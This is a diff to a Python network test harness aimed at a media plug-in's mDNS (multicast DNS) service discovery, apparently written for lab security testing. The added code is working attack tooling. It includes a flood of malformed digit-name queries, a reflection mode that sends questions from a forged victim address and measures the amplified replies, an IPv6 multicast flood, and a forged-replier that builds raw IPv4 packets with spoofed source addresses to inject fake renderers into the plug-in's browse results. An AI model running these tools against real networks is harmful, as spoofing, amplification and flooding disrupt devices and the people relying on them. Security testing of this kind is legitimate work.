@@ -235,6 +235,8 @@ def hand_made(kind, forged_sender="10.231.0.66", instance="Evil"):
 
     if kind == "question-unicast":
         return header(0, 1) + plugin + struct.pack("!HH", 12, 0x8001)
+    if kind == "question-multicast":
+        return header(0, 1) + plugin + struct.pack("!HH", 12, 1)
     if kind == "response-with-question":
         # What a plug-in host's unicast answer looked like: a response that repeats the question.
         return header(0x8400, 1, 0x1234) + plugin + struct.pack("!HH", 12, 0x8001)
@@ -253,6 +255,17 @@ def hand_made(kind, forged_sender="10.231.0.66", instance="Evil"):
                           + struct.pack("!HH", 12, 1) for number in range(12))
         return header(0, 13) + forged + plugin + struct.pack("!HH", 12, 1)
     raise ValueError("unknown kind " + kind)
+
+
+def each_datagram(sockets, until, handle):
+    """Hands each socket to handle whenever a datagram waits on it, until the given time."""
+    while True:
+        remaining = until - time.monotonic()
+        readable = select.select(sockets, [], [], remaining)[0] if remaining > 0 else []
+        if not readable:
+            return
+        for sock in readable:
+            handle(sock)
 
 
 def group_socket(source):
@@ -290,16 +303,11 @@ def exchange(args):
     answers = []
 
     def collect(until):
-        while True:
-            remaining = until - time.monotonic()
-            readable = select.select(sockets, [], [], remaining)[0] if remaining > 0 else []
-            if not readable:
-                return
-            for sock in readable:
-                data, sender, destination = receive_with_destination(sock)
-                if sender[0] != args.source and len(data) >= 12 and data[2] & 0x80:
-                    answers.append(dict(sender=sender[0], to_group=destination == GROUP, size=len(data),
-                                        **parse_answer(data)))
+        def take(sock):
+            data, sender, destination = receive_with_destination(sock)
+            if sender[0] != args.source and len(data) >= 12 and data[2] & 0x80:
+                answers.append(dict(sender=sender[0], to_group=destination == GROUP, size=len(data), **parse_answer(data)))
+        each_datagram(sockets, until, take)
 
     for _ in range(args.count):
         sender_socket.sendto(message, (args.to, PORT))
@@ -326,6 +334,142 @@ def name_flood(args):
             sent += 1
         time.sleep(0.001)
     print(json.dumps(dict(sent=sent)), flush=True)
+
+
+def digit_names():
+    """A 2047-byte query of 297 digit-only names: one name of 127 one-digit
+    labels (255 bytes), then 296 questions whose names point into it, each a
+    run of digits and dots that reads, to a careless matcher, like the start
+    of an address."""
+    first = b"".join(bytes([1]) + str(label % 10).encode() for label in range(127)) + b"\0"
+    questions = first + struct.pack("!HH", 12, 1)
+    for number in range(296):
+        questions += struct.pack("!H", 0xC000 | (12 + 2 * (number % 127))) + struct.pack("!HH", 12, 1)
+    return struct.pack("!HHHHHH", 0, 0, 297, 0, 0, 0) + questions
+
+
+def digit_flood(args):
+    """Sends the digit-name query to the group at the given rate, bounded in time."""
+    sock = open_socket(args.source, PORT)
+    message = digit_names()
+    deadline = time.monotonic() + args.seconds
+    sent = 0
+    next_send = time.monotonic()
+    while time.monotonic() < deadline:
+        sock.sendto(message, (GROUP, PORT))
+        sent += 1
+        next_send += 1.0 / args.rate
+        time.sleep(max(0.0, next_send - time.monotonic()))
+    print(json.dumps(dict(sent=sent, size=len(message))), flush=True)
+
+
+def reflect(args):
+    """Asks for the plug-in's type on the group at the given rate, from the
+    victim's address (which the scenario gave this host), and counts what
+    comes straight back to it, host by host: padded questions asking for a
+    unicast answer from port 5353, and legacy questions from another port."""
+    sockets = [open_socket(args.victim, PORT), open_socket(args.victim, 0)]
+    plugin = encode_name(PLUGIN_TYPE)
+    asks = [padded(struct.pack("!HHHHHH", 0, 0, 1, 0, 0, 0) + plugin + struct.pack("!HH", 12, 0x8001), args.pad),
+            struct.pack("!HHHHHH", 0x5151, 0, 1, 0, 0, 0) + plugin + struct.pack("!HH", 12, 1)]
+    deadline = time.monotonic() + args.seconds
+    sent = sent_bytes = 0
+    received = {}
+    next_send = time.monotonic()
+
+    def collect(until):
+        def count(sock):
+            data, sender = sock.recvfrom(4096)
+            if len(data) >= 12 and data[2] & 0x80:
+                answers, size = received.get(sender[0], (0, 0))
+                received[sender[0]] = (answers + 1, size + len(data))
+        each_datagram(sockets, until, count)
+
+    while time.monotonic() < deadline:
+        index = sent % 2
+        sockets[index].sendto(asks[index], (GROUP, PORT))
+        sent += 1
+        sent_bytes += len(asks[index])
+        next_send += 1.0 / args.rate
+        collect(next_send)
+    collect(time.monotonic() + args.wait)
+    print(json.dumps(dict(sent=sent, bytes=sent_bytes, answers=received)), flush=True)
+
+
+def ipv6_flood(args):
+    """Asks for the plug-in's type on the IPv6 group at the given rate, from
+    port 5353, bounded in time."""
+    sock, destination = open_socket6(args.interface, PORT)
+    message = hand_made("question-multicast")
+    deadline = time.monotonic() + args.seconds
+    sent = 0
+    while time.monotonic() < deadline:
+        sock.sendto(message, destination)
+        sent += 1
+        time.sleep(1.0 / args.rate)
+    print(json.dumps(dict(sent=sent)), flush=True)
+
+
+def checksum(data):
+    total = sum(struct.unpack("!%dH" % (len(data) // 2), data[:len(data) // 2 * 2]))
+    if len(data) % 2:
+        total += data[-1] << 8
+    while total >> 16:
+        total = (total & 0xFFFF) + (total >> 16)
+    return ~total & 0xFFFF
+
+
+def raw_udp(source, destination, source_port, destination_port, payload):
+    """An IPv4 datagram with any source address, as a neighbour can write it."""
+    length = 8 + len(payload)
+    pseudo = socket.inet_aton(source) + socket.inet_aton(destination) + struct.pack("!BBH", 0, 17, length)
+    udp = struct.pack("!HHHH", source_port, destination_port, length, 0) + payload
+    udp = udp[:6] + struct.pack("!H", checksum(pseudo + udp) or 0xFFFF) + udp[8:]
+    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + length, 0, 0, 64, 17, 0, socket.inet_aton(source),
+                     socket.inet_aton(destination))
+    return ip + udp
+
+
+def renderer_reply(query_id, instance, address):
+    """A renderer's answer to a legacy browse query: the question repeated,
+    the PTR record, and the SRV and A records in the additional section."""
+    remote = encode_name("_cmremote._udp.local.")
+    owner = encode_name(instance + "._cmremote._udp.local.")
+    target = encode_name(instance.lower() + ".local.")
+    message = struct.pack("!HHHHHH", query_id, 0x8400, 1, 1, 0, 2) + remote + struct.pack("!HH", 12, 1)
+    message += remote + struct.pack("!HHIH", 12, 1, 10, len(owner)) + owner
+    message += owner + struct.pack("!HHIH", 33, 1, 10, 6 + len(target)) + struct.pack("!HHH", 0, 0, 5341) + target
+    message += target + struct.pack("!HHIH", 1, 1, 10, 4) + socket.inet_aton(address)
+    return message
+
+
+def forged_replier(args):
+    """Answers the plug-in's browses, the n-th one from the n-th of the given
+    source addresses, written into raw datagrams; each reply echoes the
+    query's ID and names a renderer at that source. Prints what it sent."""
+    listener = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
+    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+    listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEPORT, 1)
+    listener.bind(("", PORT))
+    listener.setsockopt(socket.IPPROTO_IP, socket.IP_ADD_MEMBERSHIP, socket.inet_aton(GROUP) + socket.inet_aton(args.source))
+    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+    sources = args.sources.split(",")
+    print("listening", flush=True)
+    deadline = time.monotonic() + args.seconds
+    replies = []
+    while len(replies) < len(sources):
+        remaining = deadline - time.monotonic()
+        if remaining <= 0 or not select.select([listener], [], [], remaining)[0]:
+            break
+        data, sender = listener.recvfrom(4096)
+        if sender[0] != args.plugin or sender[1] == PORT or len(data) < 12 or data[2] & 0x80 or b"_cmremote" not in data:
+            continue
+        query_id = struct.unpack("!H", data[:2])[0]
+        source = sources[len(replies)]
+        reply = renderer_reply(query_id, "Forged%d" % len(replies), source)
+        raw.sendto(raw_udp(source, args.plugin, PORT, sender[1], reply), (args.plugin, 0))
+        replies.append(dict(source=source, id=query_id, port=sender[1]))
+    print(json.dumps(replies), flush=True)
 
 
 def renderers_reply(first, count, source):
@@ -457,6 +601,31 @@ def main():
     p.add_argument("--count", type=int, default=2000)
     p.add_argument("--seconds", type=float, default=5.0)
     p.set_defaults(run=name_flood)
+
+    p = modes.add_parser("digit-flood")
+    p.add_argument("--rate", type=float, default=40.0, help="datagrams a second")
+    p.add_argument("--seconds", type=float, default=5.0)
+    p.set_defaults(run=digit_flood)
+
+    p = modes.add_parser("reflect")
+    p.add_argument("--victim", required=True, help="the forged source address, one of this host's")
+    p.add_argument("--rate", type=float, default=40.0, help="questions a second")
+    p.add_argument("--seconds", type=float, default=3.0)
+    p.add_argument("--pad", type=int, default=256)
+    p.add_argument("--wait", type=float, default=0.5)
+    p.set_defaults(run=reflect)
+
+    p = modes.add_parser("ipv6-flood")
+    p.add_argument("--interface", required=True)
+    p.add_argument("--rate", type=float, default=10.0, help="questions a second")
+    p.add_argument("--seconds", type=float, default=5.0)
+    p.set_defaults(run=ipv6_flood)
+
+    p = modes.add_parser("forged-replier")
+    p.add_argument("--plugin", required=True, help="the plug-in host's address")
+    p.add_argument("--sources", required=True, help="comma-separated source addresses, one per browse")
+    p.add_argument("--seconds", type=float, default=10.0)
+    p.set_defaults(run=forged_replier)
 
     p = modes.add_parser("renderers-replier")
     p.add_argument("--replies", type=int, default=50)
